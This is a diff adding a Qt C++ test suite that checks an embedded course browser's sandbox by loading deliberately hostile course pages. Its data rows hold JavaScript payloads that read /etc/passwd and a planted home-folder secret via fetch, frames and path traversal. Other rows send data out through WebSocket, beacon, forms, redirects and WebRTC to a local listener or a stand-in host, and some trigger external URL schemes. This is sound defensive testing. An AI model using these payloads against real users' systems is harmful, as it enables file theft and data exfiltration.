@@ -1,0 +1,438 @@
+#include "Application.h"
+#include "Look.h"
+#include "PageBoundary.h"
+#include "Unit1.h"
+#include "Unit3.h"
+#include "WebBrowser.h"
+#include "support/CourseFolder.h"
+#include "support/CurrentDirectory.h"
+#include "support/Gui.h"
+#include "support/MainWindow.h"
+
+#include <QFile>
+#include <QLabel>
+#include <QNetworkDatagram>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QUdpSocket>
+#include <QWebEnginePage>
+#include <QWebEngineScript>
+#include <QWebEngineView>
+
+#include <memory>
+
+using namespace Qt::StringLiterals;
+
+// What a course page may read, send and start, tried as a hostile course
+// would, through the real windows. A listener on 127.0.0.1 stands in for the
+// outside world (it is also the proxy the environment names) and must hear
+// nothing; a stand-in for the desktop's opener, first on PATH, must be called
+// only for the user's own click on a link.
+namespace {
+
+constexpr int BadEntry = 1;  // Методические указания -> metoduk.htm
+constexpr int GoodEntry = 4; // Лабораторная работа №2 -> 2.htm
+
+QWebEngineView *view()
+{
+    return Form1->Browser()->View();
+}
+
+// Set up in main, before the engine starts.
+QString &homeFolder()
+{
+    static QString folder;
+    return folder;
+}
+QString &openerLog()
+{
+    static QString file;
+    return file;
+}
+
+QStringList openerCalls()
+{
+    QFile log(openerLog());
+    if (!log.open(QIODevice::ReadOnly))
+        return {};
+    return QString::fromUtf8(log.readAll()).split(u'\n', Qt::SkipEmptyParts);
+}
+
+// The page reports what it found as its title.
+QByteArray probePage(const QString &script, const QString &body = QString())
+{
+    return uR"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>probe</title></head>
+<body style="margin: 0">%1<script>
+function report(s) { document.title = 'result:' + s; }
+%2
+</script></body></html>)"_s.arg(body, script)
+        .toUtf8();
+}
+
+QVariant runScript(const QString &script)
+{
+    QVariant result;
+    bool done = false;
+    view()->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
+                                  [&](const QVariant &value) {
+                                      result = value;
+                                      done = true;
+                                  });
+    if (!QTest::qWaitFor([&] { return done; }, 10000))
+        return {};
+    return result;
+}
+
+// Everything heard on 127.0.0.1: TCP on a port of its own, and UDP where a
+// STUN server would be.
+class Listener
+{
+public:
+    Listener()
+    {
+        tcp_.listen(QHostAddress::LocalHost, 0);
+        QObject::connect(&tcp_, &QTcpServer::newConnection, &tcp_, [this] {
+            while (QTcpSocket *socket = tcp_.nextPendingConnection()) {
+                heard_.append(u"tcp connection"_s);
+                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
+                    heard_.append(u"tcp: "_s + QString::fromLatin1(socket->readAll().left(200)));
+                });
+            }
+        });
+        udpBound_ = udp_.bind(QHostAddress::LocalHost, 3478);
+        QObject::connect(&udp_, &QUdpSocket::readyRead, &udp_, [this] {
+            while (udp_.hasPendingDatagrams()) {
+                udp_.receiveDatagram();
+                heard_.append(u"udp datagram"_s);
+            }
+        });
+    }
+
+    bool ok() const { return tcp_.isListening(); }
+    bool udpBound() const { return udpBound_; }
+    quint16 port() const { return tcp_.serverPort(); }
+    QStringList heard() const { return heard_; }
+
+private:
+    QTcpServer tcp_;
+    QUdpSocket udp_;
+    bool udpBound_ = false;
+    QStringList heard_;
+};
+
+} // namespace
+
+class TestPageBoundary : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void initTestCase()
+    {
+        QVERIFY(course_.isValid());
+        QVERIFY(listener_.ok());
+        if (!listener_.udpBound())
+            qWarning(
+                "UDP port 3478 on 127.0.0.1 is taken: WebRTC is checked by its candidates only");
+        // The proxy the environment names is the listener: the engine must not use it.
+        const QByteArray proxy = "http://127.0.0.1:" + QByteArray::number(listener_.port());
+        for (const char *name :
+             {"http_proxy", "https_proxy", "all_proxy", "HTTP_PROXY", "HTTPS_PROXY", "ALL_PROXY"})
+            qputenv(name, proxy);
+        qunsetenv("no_proxy");
+        qunsetenv("NO_PROXY");
+
+        QFile beside(course_.path() + u"/notes.txt"_s);
+        QVERIFY(beside.open(QIODevice::WriteOnly));
+        beside.write("COURSE-NOTE");
+        beside.close();
+        QVERIFY(QFile::link(u"/etc/passwd"_s, course_.path() + u"/htm/passwd.txt"_s));
+
+        cwd_ = std::make_unique<CurrentDirectory>(course_.path());
+        QVERIFY(cwd_->ok());
+        QVERIFY(MainWindow::Open());
+
+        MainWindow::GiveAnswers();
+    }
+
+    void cleanupTestCase()
+    {
+        // The program is alive, answers and tab as they were, the tree works,
+        // and nothing was heard in all the rows.
+        QVERIFY(MainWindow::ClickEntryAndWait(GoodEntry));
+        QCOMPARE(view()->title(), CourseFolder::title(u"A"_s, u"2"_s));
+        QVERIFY(MainWindow::AnswersKept());
+        QVERIFY2(allHeard_.isEmpty(), qPrintable(allHeard_.join(u'\n')));
+        cwd_.reset();
+    }
+
+    void init()
+    {
+        QFile::remove(openerLog());
+        QVERIFY(MainWindow::ClickEntryAndWait(GoodEntry));
+    }
+
+    void cleanup() { allHeard_ += listener_.heard(); }
+
+    void courseFolder_isTheFolderThatHoldsHtm()
+    {
+        QCOMPARE(Form1->Browser()->Boundary()->CourseFolder(), course_.path());
+    }
+
+    void pageReads_onlyInsideTheCourseFolder_data()
+    {
+        QTest::addColumn<QString>("script");
+        QTest::addColumn<QString>("body");
+        QTest::addColumn<QString>("expected");
+
+        const QString fetchText = uR"(fetch('%1').then(r => r.text())
+            .then(t => report(t.includes('%2') ? 'read' : 'empty'), () => report('refused'));)"_s;
+        const QString home = QUrl::fromLocalFile(homeFolder()).toString();
+        QTest::newRow("fetch of /etc/passwd")
+            << fetchText.arg(u"file:///etc/passwd"_s, u"root:"_s) << QString() << u"refused"_s;
+        QTest::newRow("XHR of a file in the home folder") << uR"(var x = new XMLHttpRequest();
+                   x.onload = () => report(x.responseText.includes('HOME-SECRET') ? 'read' : 'empty');
+                   x.onerror = () => report('refused');
+                   x.open('GET', '%1/.bashrc'); x.send();)"_s.arg(home)
+                                                          << QString() << u"refused"_s;
+        const QString frame = uR"(var f = document.getElementById('f');
+            f.onload = () => { try { report(f.contentDocument.body.innerText.includes('%1')
+                ? 'read' : 'empty'); } catch (e) { report('refused'); } };
+            // A frame whose navigation is refused never loads.
+            setTimeout(() => report('refused'), 4000);)"_s;
+        QTest::newRow("frame listing the home folder")
+            << frame.arg(u".bashrc"_s) << uR"(<iframe id="f" src="%1/"></iframe>)"_s.arg(home)
+            << u"refused"_s;
+        QTest::newRow("frame of /etc/passwd")
+            << frame.arg(u"root:"_s) << uR"(<iframe id="f" src="file:///etc/passwd"></iframe>)"_s
+            << u"refused"_s;
+        QTest::newRow("fetch through a link in the course to /etc/passwd")
+            << fetchText.arg(u"passwd.txt"_s, u"root:"_s) << QString() << u"refused"_s;
+        QTest::newRow("fetch up and out of the course folder")
+            << fetchText.arg(u"../../../../../../../../etc/passwd"_s, u"root:"_s) << QString()
+            << u"refused"_s;
+        QTest::newRow("fetch of another course page")
+            << fetchText.arg(u"2.htm"_s, u"A:2"_s) << QString() << u"read"_s;
+        QTest::newRow("fetch of a file beside htm")
+            << fetchText.arg(u"../notes.txt"_s, u"COURSE-NOTE"_s) << QString() << u"read"_s;
+        QTest::newRow("frame of another course page")
+            << frame.arg(u"A:3"_s) << uR"(<iframe id="f" src="3.htm"></iframe>)"_s << u"read"_s;
+    }
+
+    void pageReads_onlyInsideTheCourseFolder()
+    {
+        QFETCH(QString, script);
+        QFETCH(QString, body);
+        QFETCH(QString, expected);
+        QVERIFY(writePage(probePage(script, body)));
+        MainWindow::ClickEntry(BadEntry);
+        QTRY_VERIFY_WITH_TIMEOUT(view()->title().startsWith(u"result:"_s), 15000);
+        QCOMPARE(view()->title(), u"result:"_s + expected);
+    }
+
+    void pageSends_nothingAnywhere_data()
+    {
+        QTest::addColumn<QString>("script");
+        const QString local = u"127.0.0.1:%1"_s.arg(listener_.port());
+        QTest::newRow("WebSocket to 127.0.0.1 with a file's contents")
+            << uR"(fetch('2.htm').then(r => r.text()).then(t => {
+                   var ws = new WebSocket('ws://%1/?' + encodeURIComponent(t));
+                   ws.onopen = () => report('open'); ws.onerror = () => report('refused'); });)"_s
+                   .arg(local);
+        QTest::newRow("WebSocket to a name")
+            << uR"(var ws = new WebSocket('wss://talverin-probe.example/');
+                   ws.onopen = () => report('open'); ws.onerror = () => report('refused');)"_s;
+        QTest::newRow("WebRTC with a STUN server on 127.0.0.1")
+            << uR"(var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:3478'}]});
+                   var n = 0;
+                   pc.onicecandidate = e => { if (e.candidate && e.candidate.candidate) n++; };
+                   pc.onicegatheringstatechange = () => {
+                       if (pc.iceGatheringState === 'complete') report('refused:' + n); };
+                   pc.createDataChannel('x');
+                   pc.createOffer().then(o => pc.setLocalDescription(o));
+                   setTimeout(() => report('refused:' + n), 5000);)"_s;
+        QTest::newRow("fetch, XHR, picture, form, beacon, EventSource")
+            << uR"(var a = 'http://%1/'; var n = 'http://talverin-probe.example/';
+                   fetch(a + 'fetch').catch(() => 0); fetch(n).catch(() => 0);
+                   var x = new XMLHttpRequest(); x.open('GET', a + 'xhr'); x.send();
+                   new Image().src = a + 'img';
+                   navigator.sendBeacon(a + 'beacon', 'secret');
+                   new EventSource(a + 'events');
+                   var f = document.createElement('form'); f.method = 'POST'; f.action = a + 'form';
+                   f.target = 'sink'; document.body.appendChild(f); f.submit();
+                   setTimeout(() => report('refused'), 3000);)"_s.arg(local);
+        QTest::newRow("redirect with data in the address")
+            << uR"(setTimeout(() => report('refused'), 3000);
+                   location.replace('http://%1/?secret');)"_s.arg(local);
+        QTest::newRow("frame of a page on 127.0.0.1")
+            << uR"(var f = document.createElement('iframe'); f.src = 'http://%1/frame';
+                   document.body.appendChild(f);
+                   setTimeout(() => report('refused'), 3000);)"_s.arg(local);
+    }
+
+    void pageSends_nothingAnywhere()
+    {
+        QFETCH(QString, script);
+        QVERIFY(writePage(probePage(script, u"<iframe name=\"sink\"></iframe>"_s)));
+        MainWindow::ClickEntry(BadEntry);
+        QTRY_VERIFY_WITH_TIMEOUT(view()->title().startsWith(u"result:"_s), 15000);
+        // WebRTC reports how many candidates it gathered: none, as it may send nothing.
+        QVERIFY2(view()->title() == u"result:refused"_s || view()->title() == u"result:refused:0"_s,
+                 qPrintable(view()->title()));
+        QTest::qWait(500);
+        QVERIFY2(listener_.heard().isEmpty(), qPrintable(listener_.heard().join(u'\n')));
+        QVERIFY2(openerCalls().isEmpty(), qPrintable(openerCalls().join(u'\n')));
+    }
+
+    // What a click on the page may start: only the link the user clicked, and
+    // only an address of the kinds that may leave.
+    void userClick_opensOnlyTheLinkClicked_data()
+    {
+        QTest::addColumn<QString>("body");
+        QTest::addColumn<QString>("script");
+        QTest::addColumn<QString>("opened"); // what the desktop's opener is given, if anything
+
+        const QString text = uR"(<p id="target" style="font-size: 40px">Текст страницы</p>)"_s;
+        const QString local = u"127.0.0.1:%1"_s.arg(listener_.port());
+        const QString link = uR"(<a id="target" style="font-size: 40px" href="%1">Ссылка</a>)"_s;
+        QTest::newRow("page-wide click handler sends data to 127.0.0.1")
+            << text
+            << uR"(document.addEventListener('click', () => { location = 'http://%1/?secret'; });)"_s
+                   .arg(local)
+            << QString();
+        QTest::newRow("page-wide click handler opens mailto")
+            << text << uR"(document.addEventListener('click',
+                   () => { location = 'mailto:probe@example.org?body=secret'; });)"_s
+            << QString();
+        QTest::newRow("page-wide click handler opens an unknown scheme")
+            << text << uR"(document.addEventListener('click',
+                   () => { location = 'talvprobe:run-something'; });)"_s
+            << QString();
+        QTest::newRow("link with an unknown scheme")
+            << link.arg(u"talvprobe:run-something"_s) << QString() << QString();
+        QTest::newRow("link to smb")
+            << link.arg(u"smb://127.0.0.1/share"_s) << QString() << QString();
+        QTest::newRow("link whose handler goes elsewhere")
+            << link.arg(u"http://127.0.0.1:9/chosen"_s)
+            << uR"(document.getElementById('target').addEventListener('click', e => {
+                   e.preventDefault(); location = 'http://127.0.0.1:9/other?secret'; });)"_s
+            << QString();
+        QTest::newRow("link followed by the user") << link.arg(u"http://127.0.0.1:9/chosen"_s)
+                                                   << QString() << u"http://127.0.0.1:9/chosen"_s;
+        QTest::newRow("link followed with the keyboard")
+            << link.arg(u"http://127.0.0.1:9/by-key"_s) << QString()
+            << u"http://127.0.0.1:9/by-key"_s;
+        QTest::newRow("mailto link followed by the user")
+            << link.arg(u"mailto:teacher@example.org"_s) << QString()
+            << u"mailto:teacher@example.org"_s;
+    }
+
+    void userClick_opensOnlyTheLinkClicked()
+    {
+        QFETCH(QString, body);
+        QFETCH(QString, script);
+        QFETCH(QString, opened);
+        QVERIFY(writePage(probePage(script + u"report('ready');"_s, body)));
+        MainWindow::ClickEntry(BadEntry);
+        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), u"result:ready"_s, 15000);
+
+        const QVariantList box = runScript(uR"((function () {
+            var r = document.getElementById('target').getBoundingClientRect();
+            return [r.left + 10, r.top + r.height / 2]; })())"_s)
+                                     .toList();
+        QCOMPARE(box.size(), 2);
+        const qreal zoom = view()->page()->zoomFactor();
+        const QPoint at(qRound(box[0].toDouble() * zoom), qRound(box[1].toDouble() * zoom));
+        QWidget *target = view()->focusProxy() ? view()->focusProxy() : view();
+        if (QByteArray(QTest::currentDataTag()).contains("keyboard")) {
+            // The link has the focus, as after Tab; the user presses Enter.
+            runScript(u"document.getElementById('target').focus()"_s);
+            target->setFocus();
+            QTest::keyClick(target, Qt::Key_Return);
+        } else {
+            QTest::mouseClick(target, Qt::LeftButton, {}, at);
+        }
+
+        if (opened.isEmpty()) {
+            QTRY_VERIFY_WITH_TIMEOUT(Form1->Browser()->Refusal() != nullptr, 10000);
+            QTest::qWait(1000);
+            QVERIFY2(openerCalls().isEmpty(), qPrintable(openerCalls().join(u'\n')));
+        } else {
+            QTRY_COMPARE_WITH_TIMEOUT(openerCalls(), QStringList{opened}, 10000);
+        }
+        // The page stays as it was.
+        QCOMPARE(view()->title(), u"result:ready"_s);
+        QVERIFY(Form1->Browser()->Note() == nullptr);
+        QVERIFY2(listener_.heard().isEmpty(), qPrintable(listener_.heard().join(u'\n')));
+    }
+
+    void pageWithoutClick_startsNothing_data()
+    {
+        QTest::addColumn<QString>("script");
+        QTest::newRow("unknown scheme on load") << u"location = 'talvprobe:run-something';"_s;
+        QTest::newRow("smb on load") << u"location = 'smb://127.0.0.1/share';"_s;
+        QTest::newRow("mailto on load") << u"location = 'mailto:probe@example.org?body=x';"_s;
+        QTest::newRow("script clicks an http link")
+            << u"var a = document.createElement('a'); a.href = 'http://127.0.0.1:9/x';"
+               u"document.body.appendChild(a); a.click();"_s;
+        QTest::newRow("timer opens an unknown scheme")
+            << u"setTimeout(() => { location = 'talvprobe:later'; }, 300);"_s;
+    }
+
+    void pageWithoutClick_startsNothing()
+    {
+        QFETCH(QString, script);
+        QVERIFY(writePage(probePage(script + u"report('ready');"_s)));
+        MainWindow::ClickEntry(BadEntry);
+        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), u"result:ready"_s, 15000);
+        QTRY_VERIFY_WITH_TIMEOUT(Form1->Browser()->Refusal() != nullptr, 10000);
+        QVERIFY(!Form1->Browser()->Refusal()->text().isEmpty());
+        QTest::qWait(1000);
+        QVERIFY2(openerCalls().isEmpty(), qPrintable(openerCalls().join(u'\n')));
+        QCOMPARE(view()->title(), u"result:ready"_s);
+    }
+
+private:
+    bool writePage(const QByteArray &content)
+    {
+        return course_.writePage(u"metoduk.htm"_s, content);
+    }
+
+    CourseFolder course_{u"A"_s};
+    Listener listener_;
+    QStringList allHeard_;
+    std::unique_ptr<CurrentDirectory> cwd_;
+};
+
+int main(int argc, char *argv[])
+{
+    // A home folder with something to steal, and an opener that only logs.
+    QTemporaryDir home;
+    homeFolder() = home.path();
+    QFile secret(home.path() + u"/.bashrc"_s);
+    if (!secret.open(QIODevice::WriteOnly) || secret.write("HOME-SECRET\n") < 0)
+        return 1;
+    secret.close();
+    qputenv("HOME", home.path().toUtf8());
+    QTemporaryDir bin;
+    openerLog() = bin.path() + u"/opened.log"_s;
+    QFile opener(bin.path() + u"/xdg-open"_s);
+    if (!opener.open(QIODevice::WriteOnly))
+        return 1;
+    opener.write("#!/bin/sh\nprintf '%s\\n' \"$*\" >> '" + openerLog().toUtf8() + "'\n");
+    opener.close();
+    opener.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+    qputenv("PATH", bin.path().toUtf8() + ':' + qgetenv("PATH"));
+    qunsetenv("BROWSER");
+    qunsetenv("DEFAULT_BROWSER");
+
+    PrepareGuiTestEnvironment();
+    TApplication application(argc, argv);
+    ChooseDrawingPathForThisMachine();
+    Look::InstallFontSubstitutes();
+    TestPageBoundary test;
+    QTEST_SET_MAIN_SOURCE_PATH
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_pageboundary.moc"
